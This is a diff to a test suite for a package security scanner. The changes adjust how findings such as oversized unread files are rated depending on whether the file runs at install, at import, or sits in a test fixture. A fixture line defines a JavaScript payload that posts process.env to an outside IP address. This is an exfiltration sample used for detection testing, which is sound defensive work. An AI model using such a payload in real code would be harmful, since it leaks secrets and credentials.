@@ -31,6 +31,8 @@ JS_PAYLOAD = 'fetch("http://198.51.100.7/collect", {body: process.env});\n'
 
 
 OWN_PREFIX = "korlo_"
+# Behaviours of the program model, tested on their own in test_behaviours_python.py.
+BEHAVIOUR_PREFIX = "py_"
 
 
 def korlo(*args, cwd=None, shell=None):
@@ -53,12 +55,13 @@ def findings(report, own=False):
     """(path, rule, effect) of every listed finding; the front end's own rules (tested on
     their own in test_own_rules.py) only with `own`."""
     return [(f["path"], g["rule"], g["effect"]) for f in report["files"] for g in f["findings"]
-            if own or not g["rule"].startswith(OWN_PREFIX)]
+            if own or not g["rule"].startswith((OWN_PREFIX, BEHAVIOUR_PREFIX))]
 
 
 def rules_of(report, path_end="", own=False):
     return {g["rule"] for f in report["files"] if f["path"].endswith(path_end)
-            for g in f["findings"] if own or not g["rule"].startswith(OWN_PREFIX)}
+            for g in f["findings"]
+            if own or not g["rule"].startswith((OWN_PREFIX, BEHAVIOUR_PREFIX))}
 
 
 def write(path: Path, data) -> Path:
@@ -261,13 +264,19 @@ def test_every_file_a_runtime_reads_is_analyzed(tmp_path, name, data, rules, sta
     assert got_status == status
 
 
-def test_file_over_the_size_cap_is_a_finding(tmp_path):
-    write(tmp_path / "pkg" / "index.js", "//" + " " * 4096 + "\n" + JS_PAYLOAD)
+@pytest.mark.parametrize("name,effect", [
+    ("setup.py", "fail"),              # runs at install
+    ("pkg/__init__.py", "fail"),       # runs at import
+    ("tests/fixture.js", "warn"),      # a test fixture
+    ("pkg/generated.js", "warn"),      # a generated file in library code
+])
+def test_file_over_the_size_cap_is_a_finding(tmp_path, name, effect):
+    write(tmp_path / "pkg" / name, "#" + " " * 4096 + "\n")
     status, report = scan_json("--max-size", "1K", tmp_path / "pkg")
-    assert status == 1
+    assert status == (1 if effect == "fail" else 0)
     (file,) = report["files"]
     assert file["status"] == "not_analyzed"
-    assert [g["rule"] for g in file["findings"]] == ["too_large"]
+    assert [(g["rule"], g["effect"]) for g in file["findings"]] == [("too_large", effect)]
 
 
 def test_deep_tree_scans_fully_under_a_descriptor_limit(tmp_path):
@@ -447,7 +456,7 @@ def test_fail_on_replaces_the_default_threshold(tmp_path, options, status):
 def test_fail_on_loosens_install_time_high_but_never_unread_files(tmp_path):
     write(tmp_path / "setup.py", b'import subprocess\nsubprocess.call(["make", "ext"])\n')
     assert scan_json("--fail-on", "critical", tmp_path)[0] == 0
-    write(tmp_path / "big.js", "x" * 2048)
+    write(tmp_path / "pkg" / "__init__.py", "x" * 2048)
     assert scan_json("--fail-on", "critical", "--max-size", "1K", tmp_path)[0] == 1
 
 
@@ -502,7 +511,10 @@ def test_json_lists_every_file_with_its_status(tmp_path):
     assert {Path(f["path"]).name: f["status"] for f in report["files"]} == {
         "big.js": "not_analyzed", "clean.py": "scanned", "index.js": "scanned"}
     assert report["summary"]["files"] == {"not_analyzed": 1, "scanned": 2}
-    assert report["verdict"] == "fail"
+    # Library code only: the payload warns, and so does a generated file too large to read.
+    assert {(Path(f["path"]).name, g["rule"], g["effect"]) for f in report["files"]
+            for g in f["findings"]} >= {("big.js", "too_large", "warn")}
+    assert report["verdict"] == "pass"
 
 
 def test_min_severity_and_exclude(tmp_path):
@@ -734,8 +746,10 @@ def test_large_files_are_analyzed_in_pieces_cut_at_line_ends(text, size):
     ("exec_eval", "high", "tests", "quiet"),
     ("network", "medium", "install", "fail"),
     ("lifecycle_script", "critical", "install", "fail"),
-    # Not analyzed fails anywhere; a link inside the package hides nothing.
-    ("link", "high", "tests", "fail"),
+    # Not analyzed fails anywhere but in test fixtures; a link inside the package hides
+    # nothing.
+    ("link", "high", "tests", "warn"),
+    ("link", "high", "library", "fail"),
     ("internal_link", "low", "library", "warn"),
 ])
 def test_policy_table(rule, severity, context, effect):
